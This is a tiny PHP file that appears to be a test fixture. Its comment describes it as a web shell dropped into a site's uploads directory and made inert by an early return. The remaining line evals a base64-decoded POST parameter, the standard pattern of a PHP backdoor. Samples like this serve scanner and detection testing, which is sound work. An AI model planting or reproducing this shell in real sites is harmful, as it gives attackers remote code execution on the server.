<?php
// Sample site: a shell dropped into the uploads directory (inert: it returns at once).
return;
eval(base64_decode($_POST['p']));
